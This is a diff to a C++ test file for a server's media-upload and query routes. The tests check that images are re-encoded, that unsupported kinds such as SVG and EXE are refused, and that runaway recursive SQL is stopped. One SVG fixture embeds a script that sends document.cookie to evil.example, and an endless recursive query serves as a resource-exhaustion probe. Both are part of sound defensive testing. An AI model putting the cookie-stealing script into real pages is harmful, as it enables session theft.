@@ -8,6 +8,9 @@
 #include "lan_fixture.h"
 #include "lib/services/base64.h"
 #include "lib/services/compression.h"
+#include "lib/services/digest.h"
+#include "lib/services/image.h"
+#include "lib/services/media.h"
 #include "server/client_tx.h"
 #include "server/compression_rule.h"
 #include "server/auth.h"
@@ -23,6 +26,7 @@
 #include <gtest/gtest.h>
 
 #include <fstream>
+#include <future>
 
 namespace {
 
@@ -554,37 +558,93 @@ TEST_F(Routes, UnfinishedRequestsAreBoundedByTimeAndByAddress) {
     ::close(slow);
 }
 
+// A picture of one red pixel, as a 24-bit BMP.
+std::string one_pixel_bmp() {
+    std::string b(58, '\0');
+    auto put32 = [&b](std::size_t at, std::uint32_t v) {
+        for (int i = 0; i < 4; ++i) b[at + i] = static_cast<char>((v >> (8 * i)) & 0xFF);
+    };
+    b[0] = 'B';
+    b[1] = 'M';
+    put32(2, 58);    // file size
+    put32(10, 54);   // pixels' offset
+    put32(14, 40);   // info header size
+    put32(18, 1);    // width
+    put32(22, 1);    // height
+    b[26] = 1;       // planes
+    b[28] = 24;      // bits per pixel
+    put32(34, 4);    // pixel bytes
+    b[56] = '\xFF';  // blue, green, red: red
+    return b;
+}
+
+// The same picture as the device stores it in the format.
+std::string picture_as(const std::string& format) {
+    qm::ImageOptions options;
+    options.format = format;
+    auto made = qm::process_image(one_pixel_bmp(), options);
+    return made ? qm::base64_decode(made.value().data_b64).value() : std::string("failed: " + made.error());
+}
+
 TEST_F(Routes, MediaRoundTripAndRefusals) {
-    const std::string bytes("\x89PNG\r\n\x1a\n\0\x01", 10);
-    auto up = post("/api/media/upload", {{"filename", "p1.png"}, {"data_b64", qm::base64_encode(bytes)}});
+    const std::string sent = picture_as("png");
+    ASSERT_EQ(qm::sniff_image_format(sent), qm::ImageFormat::Png) << sent;
+    auto up = post("/api/media/upload", {{"filename", "p1.png"}, {"data_b64", qm::base64_encode(sent)}});
     ASSERT_EQ(up->status, 200) << up->body;
     // The key is the name: where the server keeps its files is not the counter's to know.
     const std::string key = body(up)["storage_key"];
     EXPECT_EQ(key, "p1.png");
     const auto stored = (dir.path / "media" / "p1.png").string();
+    // Stored as the device's own pictures are, and described as stored.
+    const std::string bytes = qm::testing::slurp(stored);
+    EXPECT_EQ(bytes, picture_as("png"));
+    EXPECT_EQ(body(up)["checksum"], qm::sha256_hex(bytes));
+    EXPECT_EQ(body(up)["stored_size"], bytes.size());
     EXPECT_EQ(qm::testing::names_in(dir.path / "media"), std::vector<std::string>{"p1.png"}) << "no temporary left";
-    auto again = post("/api/media/upload", {{"filename", "p1.png"}, {"data_b64", qm::base64_encode("\x89PNG\r\n\x1a\nother")}});
+    auto again = post("/api/media/upload", {{"filename", "p1.png"}, {"data_b64", qm::base64_encode(sent)}});
     EXPECT_EQ(again->status, 409);
     EXPECT_EQ(qm::testing::slurp(stored), bytes) << "never replaced";
 
-    // Bytes that are not the image the name says are refused; other kinds of file take any bytes.
+    // Stored only in the forms the app itself stores files in; everything else is refused with why.
+    const std::string svg = "<?xml version=\"1.0\"?><svg xmlns=\"http://www.w3.org/2000/svg\" width=\"4\" height=\"4\">"
+                            "<script>fetch('http://evil.example/'+document.cookie)</script><rect width=\"4\" height=\"4\"/></svg>";
+    const std::string document = "%PDF-1.4 a bill from the supplier";
     struct Kind {
         std::string name, bytes;
-        int status;
+        const char* error;  // null: stored
     };
     const std::vector<Kind> kinds = {
-        {"t1.png", "<html>not a picture</html>", 400},   {"t2.jpg", "\x89PNG\r\n\x1a\n", 400},
-        {"t3.jpeg", std::string("\xFF\xD8\xFF\xE0", 4), 200}, {"t4.webp", "RIFF\x10\0\0\0WEBPVP8 "s, 200},
-        {"t5.gif", "GIF89a....", 200},                     {"t6.WEBP", "RIFF\x10\0\0\0AVI "s, 400},
-        {"t7.gz", "any bytes at all", 200},                {"t8.svg", "<?xml version=\"1.0\"?><svg/>", 200},
+        {"t1.jpg", picture_as("jpeg"), nullptr},
+        {"t2.jpeg", picture_as("jpeg"), nullptr},
+        {"t3.webp", picture_as("webp"), nullptr},
+        {"t4.gz", qm::gzip_compress(document, 6).value(), nullptr},
+        {"t5.png", "\x89PNG\r\n\x1a\nand then plain text, not a picture", qm::kNotTheNamedImage},
+        {"t6.png", "<html>not a picture</html>", qm::kNotTheNamedImage},
+        {"t7.jpg", sent, qm::kNotTheNamedImage},
+        {"t8.WEBP", "RIFF\x10\0\0\0WEBPVP8 "s, qm::kNotTheNamedImage},
+        {"t9.exe", "MZ\x90\0\x03\0\0\0\x04\0\0\0\xff\xff"s, qm::kNotAStoredKind},
+        {"t10.svg", svg, qm::kNotAStoredKind},
+        {"t11.gif", "GIF89a....", qm::kNotAStoredKind},
+        {"t12.pdf", document, qm::kNotAStoredKind},
+        {"t13", document, qm::kNotAStoredKind},
+        {"t14.gz", qm::gzip_compress(svg, 6).value(), qm::kSvgNotStored},
     };
     for (const auto& k : kinds) {
         auto r = post("/api/media/upload", {{"filename", k.name}, {"data_b64", qm::base64_encode(k.bytes)}});
-        EXPECT_EQ(r->status, k.status) << k.name << ": " << r->body;
-        if (k.status == 400) EXPECT_EQ(body(r)["error"], "The file is not the image its name says") << k.name;
-        EXPECT_EQ(std::filesystem::exists(dir.path / "media" / k.name), k.status == 200) << k.name;
-        if (k.status == 200) std::filesystem::remove(dir.path / "media" / k.name);
+        EXPECT_EQ(r->status, k.error ? 400 : 200) << k.name << ": " << r->body;
+        if (k.error) EXPECT_EQ(body(r)["error"], k.error) << k.name;
+        EXPECT_EQ(std::filesystem::exists(dir.path / "media" / k.name), k.error == nullptr) << k.name;
+        if (!k.error) {
+            const std::string kept = qm::testing::slurp(dir.path / "media" / k.name);
+            EXPECT_EQ(body(r)["checksum"], qm::sha256_hex(kept)) << k.name;
+            // A picture is kept re-encoded, a compressed file as sent.
+            EXPECT_EQ(kept, k.name.ends_with(".gz") ? k.bytes : picture_as(k.name.ends_with(".webp") ? "webp" : "jpeg")) << k.name;
+            std::filesystem::remove(dir.path / "media" / k.name);
+        }
     }
+    auto bad_gzip = post("/api/media/upload", {{"filename", "t15.gz"}, {"data_b64", qm::base64_encode("\x1f\x8b but not gzip")}});
+    EXPECT_EQ(bad_gzip->status, 400);
+    EXPECT_EQ(body(bad_gzip)["error"].get<std::string>().rfind("The file is not the compressed file its name says: ", 0), 0u);
 
     struct Upload {
         std::string name, data;
@@ -846,3 +906,106 @@ TEST_F(Access, ATextOfTwoStatementsIsRefusedAndNothingOfItRuns) {
     EXPECT_EQ(rows_of(*ctx->db, "SELECT pin_lockouts FROM meta"), Json::parse(R"([["{}"]])"));
     EXPECT_EQ(rows_of(*ctx->db, "SELECT name FROM customers"), Json::parse(R"([["Bilal"]])"));
 }
+
+namespace {
+
+// As a counter sent it (a text not beginning with SELECT runs on the writer),
+// and as a read the readers take.
+constexpr const char* kEndless = "WITH RECURSIVE c(x) AS (SELECT 1 UNION ALL SELECT x+1 FROM c) SELECT count(*) FROM c";
+const std::string kEndlessSelect = std::string("SELECT (") + kEndless + ")";
+
+// True while some connection of the server is busy with a statement (its lock is held).
+bool a_connection_is_busy(server::ServerDb& db) {
+    auto busy = [](std::mutex& m) {
+        std::unique_lock lock(m, std::try_to_lock);
+        return !lock.owns_lock();
+    };
+    if (busy(db.writer.mutex)) return true;
+    for (auto& r : db.readers)
+        if (busy(r->mutex)) return true;
+    return false;
+}
+
+template <typename Pred>
+bool wait_until(Pred done, std::chrono::milliseconds limit = 10s) {
+    const auto until = std::chrono::steady_clock::now() + limit;
+    while (!done()) {
+        if (std::chrono::steady_clock::now() > until) return false;
+        std::this_thread::sleep_for(1ms);
+    }
+    return true;
+}
+
+// A statement from a paired counter that never ends is stopped past the
+// server's bound and refused with why, on every route that runs one, and
+// the connection it held answers the next statement.
+TEST_F(Routes, ACountersEndlessStatementIsRefusedPastTheBoundOnEveryRoute) {
+    ctx->db->limits->bound_ms = 300;
+    const std::string time_up = server::counter_statement_time_up_text(300ms);
+    EXPECT_EQ(time_up,
+              "Statement refused: it ran longer than 0.3 seconds, the longest a counter's statement may run on the server, "
+              "and was stopped. Ask for a shorter period or fewer rows at a time");
+    const std::string endless_write = std::string("INSERT INTO orders (id, business_id) ") +
+                                      "WITH RECURSIVE c(x) AS (SELECT 1 UNION ALL SELECT x+1 FROM c) "
+                                      "SELECT 'o' || count(*), 'b1' FROM c";
+    auto query = [&](const std::string& sql, const char* method) {
+        return post("/api/query", {{"sql", sql}, {"params", Json::array()}, {"method", method}, {"defer_capture", false}});
+    };
+    for (const auto& [sql, method] : std::vector<std::pair<std::string, const char*>>{
+             {kEndless, "all"}, {kEndlessSelect, "all"}, {endless_write, "run"}, {endless_write, "all"}}) {
+        auto r = query(sql, method);
+        ASSERT_TRUE(r) << sql;
+        EXPECT_EQ(r->status, 400) << method << " " << sql;
+        EXPECT_EQ(body(r)["error"], time_up) << method << " " << sql;
+    }
+    auto batch = post("/api/query-batch", {{"queries", Json::array({{{"sql", "SELECT 1"}, {"params", Json::array()}},
+                                                                     {{"sql", kEndlessSelect}, {"params", Json::array()}}})}});
+    EXPECT_EQ(body(batch), (Json{{"results", Json::array({{{"rows", Json::parse("[[1]]")}}, {{"error", time_up}}})}}));
+    const auto tx = body(post("/api/tx/begin", Json::object()))["tx_id"];
+    for (const auto& [sql, method] : std::vector<std::pair<std::string, const char*>>{{kEndless, "all"}, {endless_write, "run"}}) {
+        auto r = post("/api/tx/run", {{"tx_id", tx}, {"sql", sql}, {"params", Json::array()}, {"method", method}});
+        EXPECT_EQ(r->status, 400) << method;
+        EXPECT_EQ(body(r)["error"], time_up) << method;
+    }
+    post("/api/tx/rollback", {{"tx_id", tx}});
+    EXPECT_EQ(body(query("SELECT count(*) FROM orders", "all")), Json::parse(R"({"rows":[[0]]})"));
+    EXPECT_EQ(body(query("INSERT INTO orders (id, business_id) VALUES ('o1', 'b1')", "run")), Json::parse(R"({"rows":[[1]]})"));
+}
+
+// With no bound near: the counter closing its connection ends the statement,
+// and stopping the server ends the one whose counter still waits.
+TEST_F(Routes, ACountersStatementEndsWhenItsConnectionClosesAndWhenTheServerStops) {
+    ctx->db->limits->bound_ms = 3'600'000;
+    for (const std::string& sql : {std::string(kEndless), kEndlessSelect}) {
+        SCOPED_TRACE(sql);
+        Json request = {{"sql", sql}, {"params", Json::array()}, {"method", "all"}, {"defer_capture", false}};
+        const std::string text = request.dump();
+        const std::string head = "POST /api/query HTTP/1.1\r\nHost: x\r\nAuthorization: Bearer " + token +
+                                 "\r\nContent-Type: application/json\r\nContent-Length: " + std::to_string(text.size()) +
+                                 "\r\n\r\n";
+        const int sock = ::socket(AF_INET, SOCK_STREAM, 0);
+        sockaddr_in a{};
+        a.sin_family = AF_INET;
+        a.sin_port = htons(static_cast<std::uint16_t>(port));
+        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        ASSERT_EQ(::connect(sock, reinterpret_cast<sockaddr*>(&a), sizeof a), 0);
+        const std::string all = head + text;
+        ASSERT_EQ(::send(sock, all.data(), all.size(), 0), static_cast<ssize_t>(all.size()));
+        ASSERT_TRUE(wait_until([&] { return a_connection_is_busy(*ctx->db); })) << "the statement never began";
+        ::close(sock);
+        EXPECT_TRUE(wait_until([&] { return !a_connection_is_busy(*ctx->db); })) << "it ran on after its counter left";
+        EXPECT_EQ(body(post("/api/query", {{"sql", "SELECT 2"}, {"params", Json::array()}, {"method", "all"}, {"defer_capture", false}})),
+                  Json::parse(R"({"rows":[[2]]})"));
+    }
+
+    auto waiting = std::async(std::launch::async, [&] {
+        return post("/api/query", {{"sql", kEndless}, {"params", Json::array()}, {"method", "all"}, {"defer_capture", false}});
+    });
+    ASSERT_TRUE(wait_until([&] { return a_connection_is_busy(*ctx->db); }));
+    auto stopping = std::async(std::launch::async, [&] { http->stop(); });
+    ASSERT_EQ(stopping.wait_for(10s), std::future_status::ready) << "the stop waited for a statement that never ends";
+    ASSERT_EQ(waiting.wait_for(10s), std::future_status::ready);
+    EXPECT_FALSE(a_connection_is_busy(*ctx->db));
+}
+
+}  // namespace
